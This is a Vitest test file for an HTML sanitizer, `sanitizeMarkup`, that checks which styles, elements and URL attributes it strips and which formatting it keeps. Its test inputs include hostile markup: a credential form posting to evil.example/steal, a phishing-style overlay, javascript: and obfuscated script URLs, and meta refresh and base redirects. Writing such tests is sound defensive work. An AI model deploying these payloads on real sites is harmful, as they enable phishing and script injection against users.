/*
 * Pins down what `sanitizeMarkup` removes from server markup and what it must leave exactly as
 * written. Strings go through DOMPurify with the module's own hooks, and most results are compared
 * as text, so a change in serialisation fails a case too. Where one attribute matters, the output
 * is parsed again and the attribute read from the element. The cases run from whole fragments
 * through inline styles and forbidden elements to the address attributes; none depends on another.
 */
import { describe, expect, it } from 'vitest';
import { sanitizeMarkup } from './sanitize';

const PLAIN =
  '<p style="color: rgb(0, 102, 204); text-align: center;">Doors open at <strong>9:00</strong>, ' +
  '<em>coffee</em> in <a href="https://venue.example/hall">hall B</a>.</p>';

describe('sanitizeMarkup', () => {
  it.each([
    [
      'a style sheet that hides the toolbar',
      '<style>#main-global-toolbar{display:none}</style><p>Hi</p>',
      '<p>Hi</p>',
    ],
    [
      'an overlay fixed over the page',
      '<div style="position: fixed; inset: 0; z-index: 99999; background: white;">Sign in again</div>',
      '<div style="background: white;">Sign in again</div>',
    ],
    [
      'a form that posts elsewhere',
      '<form action="https://evil.example/steal" method="post"><label>E-mail</label> <button type="submit">Send</button></form>',
      '<label>E-mail</label> Send',
    ],
    ['a password field', '<p>Password: <input type="password" name="p"></p>', '<p>Password: </p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">Prize</a>', '<a>Prize</a>'],
    ['a plain formatted paragraph', PLAIN, PLAIN],
  ])('%s', (_case, markup, expected) => {
    expect(sanitizeMarkup(markup)).toBe(expected);
  });

  // Each row gives the style written and the style left. The margin row shows how a shorthand is
  // handled: it is read as four longhands, margin-top at -20px is dropped, and the remaining three
  // are written back from `cssText`, with 0 as 0px. When no declaration is left, the attribute
  // itself goes, hence null.
  it.each([
    ['top: -40px; left: 0; color: red;', 'color: red;'],
    ['transform: translateY(-300px); font-weight: bold;', 'font-weight: bold;'],
    ['margin: -20px 4px 0 4px;', 'margin-right: 4px; margin-bottom: 0px; margin-left: 4px;'],
    ['margin-top: -1em; padding: 4px;', 'padding: 4px;'],
    ['width: 300%; height: 120vh; font-style: italic;', 'font-style: italic;'],
    ['position: absolute;', null],
  ])('drops the declarations of "%s" that lift content out of its box', (style, kept) => {
    const out = new DOMParser().parseFromString(
      sanitizeMarkup(`<span style="${style}">x</span>`),
      'text/html',
    );
    expect(out.body.querySelector('span')!.getAttribute('style')).toBe(kept);
  });

  // 100% is not above the limit of 100 and no margin is negative, so nothing is dropped and the
  // style text is not rewritten; that is why the shorthand `margin: 0 auto` comes back unchanged.
  it.each([['width: 100%; margin: 0 auto; max-width: 40em;'], ['height: 50%; margin-left: 12px;']])(
    'keeps a box that stays inside its panel: "%s"',
    (style) => {
      expect(sanitizeMarkup(`<div style="${style}">x</div>`)).toBe(`<div style="${style}">x</div>`);
    },
  );

  it.each([
    ['<meta http-equiv="refresh" content="0;url=https://evil.example/">', ''],
    ['<base href="https://evil.example/">', ''],
    ['<link rel="stylesheet" href="https://evil.example/a.css">', ''],
    ['<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">', ''],
    ['<select><option>One</option></select><textarea>typed</textarea>', 'Onetyped'],
    ['<svg><style>*{display:none}</style></svg>', '<svg></svg>'],
    [
      '<a href="data:text/html,x">x</a><a href="vbscript:x">y</a><a href="mailto:a@b.example">z</a>',
      '<a>x</a><a>y</a><a href="mailto:a@b.example">z</a>',
    ],
  ])('%s', (markup, expected) => {
    // Option tags are stripped before comparing, so the select row checks that the text stays:
    // "One" and "typed" join to "Onetyped".
    expect(sanitizeMarkup(markup).replace(/<\/?option>/g, '')).toBe(expected);
  });

  it.each([
    [
      '<table border="1" cellpadding="4" cellspacing="0"><tbody><tr><td colspan="2" rowspan="3" align="center" valign="top" width="50">x</td></tr></tbody></table>',
    ],
    ['<img width="100" height="50" alt="" src="https://cdn.example/a.png">'],
    ['<font color="red" size="5" face="Georgia">big</font>'],
    ['<ol start="3" type="a"><li>third</li></ol><ul type="square"><li>x</li></ul>'],
    ['<p dir="rtl" lang="ar">نص</p>'],
  ])('keeps the formatting attributes the server wrote: %s', (markup) => {
    expect(sanitizeMarkup(markup)).toBe(markup);
  });

  // Each address attribute on an element that may carry it, with the values it must refuse and keep.
  const ADDRESSES: [string, string, string][] = [
    ['href', 'a', 'x'],
    ['src', 'img', ''],
    ['xlink:href', 'svg><a', ''],
    ['action', 'blockquote', ''],
    // DOMPurify never allows formaction; the hook refuses its addresses all the same.
    ['formaction', 'div', ''],
    ['poster', 'video', ''],
    ['background', 'table', ''],
    ['srcset', 'img', ''],
    ['data-href', 'span', 'x'],
  ];
  const REFUSED = [
    'javascript:alert(1)',
    ' JaVa\tScRiPt:alert(1)',
    'data:text/html,<b>x</b>',
    'vbscript:msgbox(1)',
  ];
  const KEPT = [
    'https://cdn.example/a.png',
    'http://cdn.example/a.png',
    'mailto:a@b.example',
    'tel:+4912345',
  ];

  it.each(ADDRESSES)('keeps only web, mail and phone addresses in %s', (name, tag, content) => {
    const read = (value: string) => {
      const markup = `<${tag} ${name}="${value.replace(/"/g, '&quot;')}">${content}`;
      const doc = new DOMParser().parseFromString(`<body>${sanitizeMarkup(markup)}</body>`, 'text/html');
      // In HTML parsing, `xlink:href` inside svg becomes a namespaced attribute that the escaped
      // selector does not match, so the link is found by `svg a` and read by its qualified name.
      const el = doc.body.querySelector(`[${name.replace(':', '\\:')}]`) ?? doc.querySelector('svg a');
      return el?.getAttribute(name) ?? null;
    };
    // The value is passed as the message, so a failure names the address.
    for (const value of REFUSED) expect(read(value), value).toBeNull();
    for (const value of KEPT) expect(read(value), value).toBe(name === 'formaction' ? null : value);
    if (name === 'srcset') {
      expect(read('https://a.example/1.png 1x, https://a.example/2.png 2x')).not.toBeNull();
      // One refused candidate drops the whole `srcset`, the allowed first one included.
      expect(read('https://a.example/1.png 1x, javascript:x 2x')).toBeNull();
    }
  });

  it('gives the empty text for nothing', () => {
    // Both inputs return before `String(value)`, which would otherwise show the words "undefined"
    // and "null".
    expect(sanitizeMarkup(undefined)).toBe('');
    expect(sanitizeMarkup(null)).toBe('');
  });
});
